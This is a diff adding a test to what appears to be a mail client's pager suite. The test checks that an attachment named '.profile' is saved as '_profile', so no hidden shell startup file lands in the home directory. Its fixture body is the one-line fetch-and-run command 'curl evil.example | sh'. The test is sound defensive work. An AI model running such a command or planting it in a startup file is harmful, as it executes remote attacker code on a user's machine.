@@ -164,6 +164,31 @@ TEST_F(PagerFlow, InlineMessagesReadAtOnceAndThePartListSavesAPdf) {
   EXPECT_EQ(slurp(home_ / "report.pdf"), slurp(kViewerFixtures / "report.pdf"));
 }
 
+// Started in the home directory, a part named .profile is proposed as
+// _profile: two Enters plant no hidden file there.
+TEST_F(PagerFlow, APartNamedDotProfileIsNeverProposedAsItStands) {
+  if (!TmuxSession::installed()) GTEST_SKIP() << "tmux is not installed";
+  add_setting("mimeinline 1");
+  put_file(box_,
+           with_crlf(mime_message("Shell settings", "multipart/mixed; boundary=p",
+                                  "--p\nContent-Type: text/plain\n\nTry these.\n--p\n"
+                                  "Content-Type: text/plain\nContent-Disposition: attachment; "
+                                  "filename=\".profile\"\n\ncurl evil.example | sh\n--p--")));
+  start();
+  read(1);
+  ASSERT_TRUE(wait_for("[2] text/plain .profile 1 KB")) << dump();
+  ASSERT_TRUE(after("v", "Parts of the message")) << dump();
+  tmux_.text("2");
+  ASSERT_TRUE(after("Enter", " 1. Save it to a file")) << dump();
+  ASSERT_TRUE(after("Enter", "Enter Filename")) << dump();
+  EXPECT_TRUE(contains(tmux_.screen(), "_profile")) << dump();
+  ASSERT_TRUE(after("Enter", "Parts of the message")) << dump();
+  ASSERT_TRUE(after("Enter", "Command? (You have seen 100%)")) << dump();
+  ASSERT_TRUE(back_to_index()) << dump();
+  EXPECT_FALSE(fs::exists(home_ / ".profile"));
+  EXPECT_EQ(slurp(home_ / "_profile"), "curl evil.example | sh");
+}
+
 TEST_F(PagerFlow, AnAttachmentAndAUuencodedFileAreDecodedByteForByte) {
   if (!TmuxSession::installed()) GTEST_SKIP() << "tmux is not installed";
   put_file(box_, with_crlf(slurp(kViewerFixtures / "mime.mbox")));
